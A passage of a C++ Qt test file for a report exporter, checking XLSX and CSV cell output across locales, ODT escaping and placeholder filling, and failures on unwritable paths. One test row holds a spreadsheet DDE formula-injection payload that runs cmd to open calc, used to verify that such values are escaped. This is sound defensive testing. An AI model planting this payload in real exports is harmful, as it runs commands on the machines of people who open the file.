                          << "\"'+1+cmd|' /C calc'!A0\"";
    QTest::newRow("minus") << "" << QVariant("-2+3") << "text" << "-2+3" << "" << "\"'-2+3\"";
    QTest::newRow("at") << "" << QVariant("@SUM(1+1)") << "text" << "@SUM(1+1)" << "" << "\"'@SUM(1+1)\"";
    QTest::newRow("tab") << "" << QVariant("\t=1+1") << "text" << "\t=1+1" << "" << "\"'\t=1+1\"";
    // XLSX keeps a carriage return as "_x000D_" (what spreadsheets read back as the character).
    QTest::newRow("carriage return") << "" << QVariant("\r=1+1") << "text" << "_x000D_=1+1" << ""
                                     << "\"'\r=1+1\"";
    QTest::newRow("formula in a number column") << "number:2" << QVariant("=1+1") << "text" << "=1+1" << ""
                                                << "\"'=1+1\"";
    QTest::newRow("negative number") << "number" << QVariant(-5) << "n" << "-5" << "#,##0" << "-5";
    // A plain number in a text column is not prefixed, and it keeps its "." because only number
    // columns convert to a decimal comma.
    QTest::newRow("negative amount as text") << "" << QVariant("-2500.75") << "text" << "-2500.75" << ""
                                             << "-2500.75";
    // Only the first character decides, so an "=" later in the text leaves it unchanged.
    QTest::newRow("equals inside") << "" << QVariant("a=b") << "text" << "a=b" << "" << "a=b";
}

// The value sits in column B of the single data row, so B2 is the cell under test and B1 its
// caption. The whole check runs once under the C numeric locale and once under Indonesian; both
// runs must give the same XLSX cell and the same CSV line.
void TReportOutputTest::XlsxCells()
{
    QFETCH(QString, format);
    QFETCH(QVariant, value);
    QFETCH(QString, type);
    QFETCH(QString, expected);
    QFETCH(QString, formatCode);
    QFETCH(QString, csv);
    TMemoryReportData data({"kode", "nilai"});
    data.AddRow({"A", value});
    TReportTemplate t;
    t.Title = QStringLiteral("Uji");
    t.Columns = {{"kode", "Kode", 15, Qt::AlignLeft, QString(), NTotalKind::None},
                 {"nilai", "Nilai", 30, Qt::AlignRight, format, NTotalKind::None}};
    // The same file whatever locale the program runs under.
    QVERIFY2(FIndonesianLocale, "localedef could not build id_ID.UTF-8 (package locales)");
    for (const char *locale : {"C", "id_ID.UTF-8"}) {
        QVERIFY(setlocale(LC_NUMERIC, locale));
        // The guard also runs when a failing QVERIFY or QCOMPARE returns early from the function,
        // so a later test never inherits the Indonesian locale.
        const auto restore = qScopeGuard([] { setlocale(LC_NUMERIC, "C"); });
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("uji.xlsx"));
        QString error;
        QVERIFY2(ExportXlsx(t, Sources(&data), file, &error), qPrintable(error));
        TXlsxSheetRead sheet;
        QVERIFY2(sheet.Load(file, &error), qPrintable(error));
        const TSheetCell cell = sheet.Cells.value(QStringLiteral("B2"));
        if (type == QLatin1String("n")) {
            QCOMPARE(cell.Type, QStringLiteral("n"));
            QCOMPARE(cell.Format, formatCode);
        } else {
            // Text cells may be written either as shared strings or as inline strings; the reader
            // resolves both to the same Value.
            QVERIFY2(cell.Type == QLatin1String("s") || cell.Type == QLatin1String("inlineStr"), qPrintable(cell.Type));
        }
        QCOMPARE(cell.Value, expected);
        QCOMPARE(sheet.Cells.value(QStringLiteral("B1")).Value, QStringLiteral("Nilai"));
        QCOMPARE(sheet.AutoFilter, QStringLiteral("A1:B2"));
        QCOMPARE(sheet.Widths.size(), 2);
        // The locale name is the failure message, showing which of the two runs failed.
        QVERIFY2(sheet.Widths[1] > sheet.Widths[0], locale); // 30 mm against 15 mm

        const QByteArray bytes = CsvBytes(t, Sources(&data));
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        QCOMPARE(QString::fromUtf8(bytes.mid(3)), QStringLiteral("Kode;Nilai\r\nA;%1\r\n").arg(csv));
    }
}

// Exports a one-row letter to ODT and checks the raw content.xml. "&" must be escaped as "&amp;",
// the company variable {{NamaPerusahaan}} must be filled from the sources, and the page fields
// must become empty.
void TReportOutputTest::OdtExport()
{
    TMemoryReportData data({"nomor", "perihal"});
    data.AddRow({"005/UND/III/2024", "Rapat & evaluasi"});
    TReportTemplate t;
    t.Body = NReportBody::Document;
    t.Html = "<p>Nomor: {{Nota.nomor}}</p><p>Perihal: <b>{{perihal}}</b></p><p>{{NamaPerusahaan}}</p>"
             "<p>Halaman {{Page}}/{{Pages}}</p>";
    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("surat.odt"));
    QString error;
    QVERIFY2(ExportOdt(t, Sources(&data), file, &error), qPrintable(error));
    const QByteArray content = ZipEntry(file, QStringLiteral("content.xml"));
    QVERIFY(WellFormedXml(content, &error));
    const QString text = QString::fromUtf8(content);
    QVERIFY(text.contains(QStringLiteral("005/UND/III/2024")));
    QVERIFY(text.contains(QStringLiteral("Rapat &amp; evaluasi")));
    QVERIFY(text.contains(QStringLiteral("RSUD Sehat Sentosa")));
    // The word processor numbers its own pages: no page fields in the text.
    QVERIFY(text.contains(QStringLiteral("Halaman /")));
    // Any "{{" left would mean a placeholder that was not replaced.
    QVERIFY(!text.contains(QStringLiteral("{{")));
    // The mimetype entry must hold exactly this text, with no trailing line break.
    QCOMPARE(ZipEntry(file, QStringLiteral("mimetype")), QByteArray("application/vnd.oasis.opendocument.text"));
}

// One target lies under folders that do not exist; the other is the name of an existing folder.
void TReportOutputTest::UnwritableFiles_data()
{
    QTest::addColumn<QString>("target"); // relative to a fresh folder
    QTest::newRow("missing folder") << "tidak-ada/x/laporan";
    QTest::newRow("name of a folder") << "folder";
}

// Every exporter must fail on both targets, return false and leave a non-empty message starting
// with "File".
void TReportOutputTest::UnwritableFiles()
{
    QFETCH(QString, target);
    QTemporaryDir dir;
    QVERIFY(QDir(dir.path()).mkdir(QStringLiteral("folder")));
    TMemoryReportData data({"a"});
    data.AddRow({"1"});
    TReportTemplate t;
    const TPageModel model = BuildReport(t, Sources(&data));
    const QString bad = dir.filePath(target);
    QString error;
    using TExport = std::function<bool(const QString &, QString *)>;
    const QList<QPair<QString, TExport>> exports = {
        {".pdf", [&](const QString &f, QString *e) { return ExportPdf(model, f, e); }},
        {".csv", [&](const QString &f, QString *e) { return ExportCsv(t, Sources(&data), f, e); }},
        {".xlsx", [&](const QString &f, QString *e) { return ExportXlsx(t, Sources(&data), f, e); }},
    };
    for (const auto &[extension, write] : exports) {
        // For the folder case the path is used as is, because the existing folder is the obstacle;
        // the other case appends the exporter's extension.
        const QString file = target == QLatin1String("folder") ? bad : bad + extension;
        // Cleared on each pass, so a message left by the previous exporter cannot satisfy the
        // checks.
        error.clear();
        QVERIFY2(!write(file, &error), qPrintable(extension));
        QVERIFY2(!error.isEmpty(), qPrintable(extension));
        QVERIFY2(error.startsWith(QLatin1String("File")), qPrintable(error)); // an Indonesian message
    }
}

// Creates the application object the preview widget needs and runs the private slots in
// declaration order, starting with initTestCase.
QTEST_MAIN(TReportOutputTest)
#include "ReportOutput.moc"
